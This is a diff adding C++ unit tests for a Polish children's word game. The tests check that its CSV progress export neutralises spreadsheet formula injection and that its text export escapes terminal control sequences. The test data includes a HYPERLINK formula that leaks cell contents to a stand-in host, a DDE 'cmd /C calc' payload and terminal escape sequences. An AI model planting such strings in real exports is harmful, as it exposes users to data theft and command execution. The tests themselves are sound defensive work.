@@ -727,6 +727,39 @@ TEST(ProgressCsv, AHeaderRowThenAWordALineWithPolishLettersAndQuotesKept)
                          "\xc5\xbc\xc3\xb3\xc5\x82w.jpg,unfinished,3,1,2,\r\n"));
 }
 
+// A name or a picture a spreadsheet would take for a formula stays text: a
+// leading apostrophe, in quotes; any other text is as it was.
+TEST(ProgressCsv, ACellASpreadsheetWouldRunAsAFormulaStaysText)
+{
+    struct Case {
+        const char *child;
+        const char *picture;
+        const char *childCell;
+        const char *pictureCell;
+    };
+    const Case cases[]{
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"Ola\")", "=1+2.jpg",
+         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Ola\"\")\"", "\"'=1+2.jpg\""},
+        {"@SUM(1+1)", "@SUM(A1).jpg", "\"'@SUM(1+1)\"", "\"'@SUM(A1).jpg\""},
+        {"+cmd|' /C calc'!A0", "-2+3.jpg", "\"'+cmd|' /C calc'!A0\"", "\"'-2+3.jpg\""},
+        {"\tOla", "\rkot.jpg", "\"'\tOla\"", "\"'\rkot.jpg\""},
+        {"Ola-Maja", "ko-za.jpg", "Ola-Maja", "ko-za.jpg"},
+    };
+    for (const Case &c : cases) {
+        WordProgress row = turtleRow();
+        row.child = QString::fromUtf8(c.child);
+        row.picture = QString::fromUtf8(c.picture);
+        row.word = QStringLiteral("kot");
+        row.folder = QStringLiteral("/gry");
+        row.outcome = WordOutcome::Solved;
+        const QString csv = QString::fromUtf8(progressCsv({row}));
+        const QString line = csv.section(QStringLiteral("\r\n"), 1, 1);
+        EXPECT_EQ(line, QStringLiteral("%1,2027-01-02T05:00:00+01:00,/gry,kot,%2,solved,0,1,0,12")
+                            .arg(QString::fromUtf8(c.childCell), QString::fromUtf8(c.pictureCell)))
+            << c.child;
+    }
+}
+
 TEST(ProgressText, AWordALineInPolishWithItsCountsAndTimeWhenItEnded)
 {
     WordProgress row = turtleRow();
@@ -741,6 +774,22 @@ TEST(ProgressText, AWordALineInPolishWithItsCountsAndTimeWhenItEnded)
                              "miejscu: 1, podpowiedzi: 3, 12 s\n"
                              "Łucja, 2027-01-02 05:00: żółw (żółw.jpg) – nieskończone; złe ułożenia: 2, sylaby nie na "
                              "miejscu: 1, podpowiedzi: 3\n"));
+}
+
+// Names from outside reach a terminal: nothing in them is obeyed, nothing
+// in them is taken for the text's own places, and each word stays one line.
+TEST(ProgressText, NamesThatATerminalWouldObeyOrThatLookLikePlacesAreShownAsTheyAre)
+{
+    WordProgress row = turtleRow();
+    row.outcome = WordOutcome::Solved;
+    row.child = QStringLiteral("%1%2%3");
+    row.word = QStringLiteral("%1%2%3");
+    row.picture = QStringLiteral("\x1b]0;przejęty\x07\x1b[31m%1%2-%3.jpg\r\nfałszywy wiersz");
+    row.wrongOrders = 2;
+    row.hints = 3;
+    EXPECT_EQ(progressText({row}),
+              QStringLiteral("%1%2%3, 2027-01-02 05:00: %1%2%3 (\\x1B]0;przejęty\\x07\\x1B[31m%1%2-%3.jpg\\x0D\\x0Afałszywy "
+                             "wiersz) – ułożone; złe ułożenia: 2, sylaby nie na miejscu: 1, podpowiedzi: 3, 12 s\n"));
 }
 
 int main(int argc, char **argv)
